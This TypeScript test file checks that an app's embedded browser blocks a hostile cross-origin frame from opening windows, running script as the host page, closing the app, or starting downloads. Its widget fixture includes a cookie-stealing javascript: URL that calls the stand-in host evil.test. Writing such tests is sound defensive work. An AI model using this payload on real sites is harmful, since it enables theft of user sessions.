import { existsSync, readdirSync } from 'node:fs';
import { join } from 'node:path';
import { launchApp, lines } from './support/appRuns';
import { backOfficeHost } from './support/backOffice';
import { eventually } from './support/harness';
import { attachment, clickWindow, page, siteRuns, sitesEngineArgs } from './support/hostileSites';
import type { Site } from './support/hostileSites';
import { whenPainted } from './support/paintedPage';

// The installed command against a back-office that embeds a frame of an attacker's: a host of
// the same site but another origin, and a beacon on a host of its own where stolen data would go.
const widgetHost = 'evil.example.com';
const beaconHost = 'evil.test';

const home = `<!doctype html>
<html lang="en"><head><meta charset="utf-8"><title>Back office</title>
<style>
  body { margin: 0 }
  #own, iframe { position: fixed; top: 0; width: 50%; height: 100%; border: 0 }
  #own { left: 0 }
  iframe { right: 0 }
</style></head>
<body>
  <button id="own" onclick="window.open('/popped?from=back-office')">open</button>
  <iframe src="https://${widgetHost}/widget"></iframe>
  <script>
    ${whenPainted('/painted')}
    // The app has taken its window over once the history holds the entry it adds.
    const told = setInterval(() => {
      if (history.length === 2) fetch('/history?length=2').then(() => clearInterval(told));
    }, 50);
  </script>
</body></html>`;

// On load, with no click: what the attacker's frame tries in the back-office's name.
const widget = `<!doctype html>
<html lang="en"><head><meta charset="utf-8"><title>Widget</title>
<style>button { position: fixed; inset: 0; width: 100%; height: 100% }</style></head>
<body>
  <button onclick="window.open('https://${backOfficeHost}/popped?from=widget')">widget</button>
  <script>
    ${whenPainted('/painted')}
    addEventListener('load', () => {
      const opened = [
        window.open("javascript:fetch('https://${beaconHost}/steal?c='+document.cookie)"),
        window.open('https://${beaconHost}/landing'),
        window.open('data:text/html,<script>fetch("https://${beaconHost}/data")<\\/script>'),
      ];
      fetch('/attacked?blocked=' + opened.map((opened) => opened === null).join(','));
    });
  </script>
</body></html>`;

// Tells where it loaded: in a pop-up window of its own, or in the back-office window.
const popped = `<!doctype html>
<html lang="en"><head><meta charset="utf-8"><title>Popped</title></head>
<body><script>fetch('/landed' + location.search + '&opener=' + (opener !== null))</script></body></html>`;

// A page that asks to close its own window, as a "sign out" button might.
const closing = `<!doctype html>
<html lang="en"><head><meta charset="utf-8"><title>Back office</title>
<style>button { position: fixed; inset: 0; width: 100%; height: 100% }</style></head>
<body><button onclick="window.close(); fetch('/asked?history=' + history.length)">close</button>
<script>
  ${whenPainted('/painted')}
  // Says each length its history takes, so that a test clicks once the app has taken it over.
  let told = 0;
  setInterval(() => {
    if (history.length !== told) fetch('/history?length=' + (told = history.length));
  }, 50);
</script></body></html>`;

// A frame inside a cross-site frame of a page, which downloads by itself as soon as it loads.
const inner = `<!doctype html><html lang="en"><body><script>
  const a = document.createElement('a');
  a.href = '/files/chained.csv';
  document.body.append(a);
  a.click();
</script></body></html>`;

let homePage: string;

const runs = siteRuns('hostile', [
  [
    backOfficeHost,
    (request, response) => {
      const path = (request.url ?? '/').split('?')[0];
      if (path === '/') page(response, homePage, { 'set-cookie': 'session=open; Secure' });
      else if (path === '/popped') page(response, popped);
      else if (path === '/embeds')
        page(response, `<iframe src="https://${beaconHost}/outer"></iframe>`);
      else
        response
          .writeHead(['/landed', '/asked', '/history', '/painted'].includes(path ?? '') ? 204 : 404)
          .end();
    },
  ],
  [
    widgetHost,
    (request, response) => {
      if (request.url === '/widget') page(response, widget);
      else response.writeHead(204).end();
    },
  ],
  [
    beaconHost,
    (request, response) => {
      const path = request.url ?? '/';
      if (path === '/outer') page(response, `<iframe src="/inner"></iframe>`);
      else if (path === '/inner') page(response, inner);
      else if (path.startsWith('/files/')) attachment(response, 'chained.csv', 'a,b\n');
      else response.writeHead(204).end();
    },
  ],
]);

test("a frame of another origin can neither run script as the back-office nor open a window; the back-office's own pop-up is a window of its own", async () => {
  const { display, sites } = runs;
  const [backOffice, attacker, beacon] = sites as [Site, Site, Site];
  homePage = home;
  const app = runs.runInstalled();
  const attacked = await eventually(
    () => attacker.requests.find((url) => url.startsWith('/attacked')),
    'the attack of the frame',
  );
  // The app hears of the pop-ups once it has its window; a user's click comes later than that.
  await eventually(
    () => backOffice.requests.includes('/history?length=2'),
    "the app's entry in the page's history",
    60_000,
  );
  // The engine blocked each of them: no click came before.
  expect(attacked).toBe('/attacked?blocked=true,true,true');

  const windows = (await display.windowNames()).sort();
  // A click in the attacker's frame opens a pop-up that the engine lets through: the frame may
  // not load it in the back-office window all the same.
  await clickWindow(display, '^Back office$', 0.75, 0.5, () =>
    attacker.requests.includes('/painted'),
  );
  const closed =
    'A pop-up opened by a frame of another origin was closed: only the back-office itself opens windows.';
  await eventually(() => lines(app.stderr()).includes(closed), 'the closed pop-up');

  // The back-office's own pop-up, once the other one's window is gone: a window of its own (a
  // browser window, as the engine opens one for an app window), which works with its opener.
  await eventually(
    async () => JSON.stringify((await display.windowNames()).sort()) === JSON.stringify(windows),
    'the window of the closed pop-up gone',
  );
  await clickWindow(display, '^Back office$', 0.25, 0.5, () =>
    backOffice.requests.includes('/painted'),
  );
  await eventually(
    async () => (await display.windowNames()).find((name) => name.startsWith('Popped')),
    "the pop-up's window",
  );
  // (The other frame's pop-up may have shown its page for the moment before it was closed.)
  expect(backOffice.requests.filter((url) => url.startsWith('/landed?from=back-office'))).toEqual([
    '/landed?from=back-office&opener=true',
  ]);
  expect((await display.windowNames()).filter((name) => !windows.includes(name))).toEqual([
    expect.stringMatching(/^Popped\b/),
  ]);
  expect(beacon.requests).toEqual([]);
  expect(lines(app.stdout())).toEqual([]);
  expect(lines(app.stderr()).filter((line) => line.includes('pop-up'))).toEqual([closed]);
  app.child.kill('SIGTERM');
  expect(await app.status).toBe(143);
});

test('the page cannot end the app: its window.close() is refused and said once; the user closing the window still ends it', async () => {
  const { display, site: backOffice } = runs;
  homePage = closing;
  const run = runs.runInstalled();
  let ended = false;
  void run.exit.then(() => (ended = true));
  // The app has taken its window over once the page's history holds the entry it adds.
  await eventually(
    () => backOffice.requests.includes('/history?length=2'),
    "the app's entry in the page's history",
    // The app takes its window over once Node is up, late on a machine busy with other suites.
    60_000,
  ).catch((error: unknown) => {
    throw new Error(`${String(error)} The app said: ${run.stderr()}`);
  });
  const refused =
    "The back-office page asked to close the app's window; it stays open, and closing it ends the app.";
  const asked = () => backOffice.requests.filter((url) => url.startsWith('/asked')).length;
  for (const times of [1, 2]) {
    await clickWindow(display, '^Back office$', 0.5, 0.5, () =>
      backOffice.requests.includes('/painted'),
    );
    await eventually(() => asked() >= times, 'the click heard');
    expect(asked()).toBe(times);
    await eventually(() => lines(run.stderr()).includes(refused), 'the refusal said');
  }
  expect(ended).toBe(false);
  expect(lines(run.stderr()).filter((line) => line.includes('close'))).toEqual([refused]);
  // The user's own way to close it: the keys of the window.
  await display.type('Back office', ['ctrl+w']);
  expect(await run.status).toBe(0);
  expect(lines(run.stdout())).toEqual([]);
}, 120_000);

// The in-app browser only opens for an address the app hands it that no download of the window
// is: the real command hands it none a test could choose, so the harness launcher opens it.
test("a download of a frame inside a cross-site frame of an in-app page is nobody's: no report, no file, no window", async () => {
  const { display, folders, sites } = runs;
  const [, , beacon] = sites as [Site, Site, Site];
  homePage = home;
  const downloads = join(folders.root, 'downloads');
  const run = launchApp({ engineArgs: sitesEngineArgs(sites) }, folders, {
    display,
    scriptedOpener: true,
    env: { XDG_DOWNLOAD_DIR: downloads },
  });
  runs.app = run;
  run.send(`inapp https://${backOfficeHost}/embeds`);
  await eventually(() => beacon.requests.includes('/files/chained.csv'), 'the chained download');
  const listed = () => lines(run.stderr()).filter((line) => line.startsWith('harness: windows '));
  run.send('windows');
  await eventually(() => listed().length === 1, 'the open windows');
  // The engine lists its windows in no set order.
  const windows = JSON.parse(listed()[0]!.slice('harness: windows '.length)) as string[];
  expect(windows.sort()).toEqual([
    `https://${backOfficeHost}/`,
    `https://${backOfficeHost}/embeds`,
  ]);
  run.send('close');
  expect(await run.status).toBe(0);
  expect(lines(run.stdout())).toEqual([]);
  expect(existsSync(downloads) ? readdirSync(downloads) : []).toEqual([]);
});
